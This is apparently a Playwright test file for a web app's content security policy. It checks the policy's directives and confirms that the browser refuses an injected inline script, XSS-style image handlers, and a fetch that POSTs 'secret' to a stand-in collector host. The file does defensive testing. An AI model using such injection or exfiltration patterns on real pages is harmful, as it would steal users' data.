/*
 * Checks the page's content security policy in two ways: by reading its directives from the meta
 * tag, and by provoking refusals in the running app. For the second, `recordViolations` is
 * installed and the page reloaded, the app's screens are visited with no refusal expected, and
 * only then are a script, inline handlers and an outside request tried. `violations` reads the
 * list that the recorder keeps on the page's `window`.
 */
import { describe, expect, it } from "vitest";
import type { Browser, BrowserContext, Page } from "playwright-core";
import { setUpBrowser } from "./browser";
import { openTabs, waitForRoute } from "./shell_support";

type Violation = { directive: string; blocked: string };

/** Records every refusal of the page's policy from the document's start, as the page itself hears of them. */
async function recordViolations(context: BrowserContext): Promise<void> {
  // An init script runs in documents loaded after this call, so a page that is already open must
  // be reloaded. Each load starts a new, empty list.
  await context.addInitScript(() => {
    const seen: Violation[] = [];
    (window as unknown as { __violations: Violation[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (event) => seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }));
  });
}

const violations = (page: Page) => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);

describe("the built page's content security policy", () => {
  let browser: Browser;
  setUpBrowser((launched) => (browser = launched));

  it("names only the app's own scripts and styles, the Google endpoints and the pictures the app shows", async () => {
    const { context, page } = await openTabs(browser);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
    // Turns the policy into a lookup by directive: "img-src 'self' data:" becomes the key
    // `img-src` with the sources `'self'` and `data:`.
    const directives = Object.fromEntries(policy!.split(";").map((d) => d.trim().split(/\s+/)).map(([name, ...sources]) => [name, sources]));
    expect(directives["default-src"]).toEqual(["'self'"]);
    // The inline start script and style of index.html are named by their hashes; nothing else inline.
    expect(directives["script-src"][0]).toBe("'self'");
    // The hashes are checked by their prefix only, so editing an inline block does not require a
    // change here.
    expect(directives["script-src"].slice(1).every((s: string) => s.startsWith("'sha256-"))).toBe(true);
    expect(directives["style-src"][0]).toBe("'self'");
    expect(policy).not.toContain("unsafe-inline");
    expect(policy).not.toContain("unsafe-eval");
    expect(directives["connect-src"]).toEqual(["'self'", "https://accounts.google.com", "https://oauth2.googleapis.com", "https://openidconnect.googleapis.com", "https://www.googleapis.com", "https://people.googleapis.com"]);
    expect(directives["img-src"]).toEqual(["'self'", "data:", "blob:", "https://lh3.googleusercontent.com"]);
    expect(directives["object-src"]).toEqual(["'none'"]);
    await context.close();
  });

  it("refuses an injected inline script, an inline handler and a connection elsewhere; the app's own screens raise no refusal", async () => {
    const { context, page, errors } = await openTabs(browser);
    await recordViolations(context);
    await page.reload(); // the start again, heard from its first line
    await waitForRoute(page, "/tabs");
    // The screens of the four tabs and the to-do sub-tab.
    for (const tab of [1, 2, 3, 0]) {
      await page.getByTestId(`nav-button-${tab}`).click();
      await page.waitForTimeout(600);
    }
    await page.getByTestId("home-tab-toDo").click();
    await page.waitForTimeout(400);
    expect(await violations(page)).toEqual([]);
    expect(errors).toEqual([]);

    const outcome = await page.evaluate(async () => {
      const w = window as unknown as { __injected?: string };
      const script = document.createElement("script");
      script.textContent = "window.__injected = 'script';";
      document.head.append(script);
      const holder = document.createElement("div");
      // With both handlers set, one of them would run whether the picture loads or fails. The
      // `data:` source is permitted by `img-src`, so only the handlers are at stake.
      holder.innerHTML = `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="window.__injected = 'handler'" onload="window.__injected = 'handler'">`;
      document.body.append(holder);
      await new Promise((resolve) => setTimeout(resolve, 300));
      let fetched = "answered";
      try {
        // Names under `.invalid` never resolve, so this request rejects even without a policy. The
        // `connect-src` entry checked below is what shows that the policy stopped it.
        await fetch("https://collector.invalid/steal", { method: "POST", body: "secret" });
      } catch {
        fetched = "refused";
      }
      holder.remove();
      return { injected: w.__injected ?? "nothing ran", fetched };
    });
    expect(outcome).toEqual({ injected: "nothing ran", fetched: "refused" });
    const refused = await violations(page);
    // Order, repeats and further entries do not matter here; the two inline handlers, for
    // instance, may each be reported.
    expect(refused.map((v) => v.directive)).toEqual(expect.arrayContaining(["script-src-elem", "script-src-attr", "connect-src"]));
    expect(refused.find((v) => v.directive === "connect-src")?.blocked).toContain("collector.invalid");
    await context.close();
  });
});
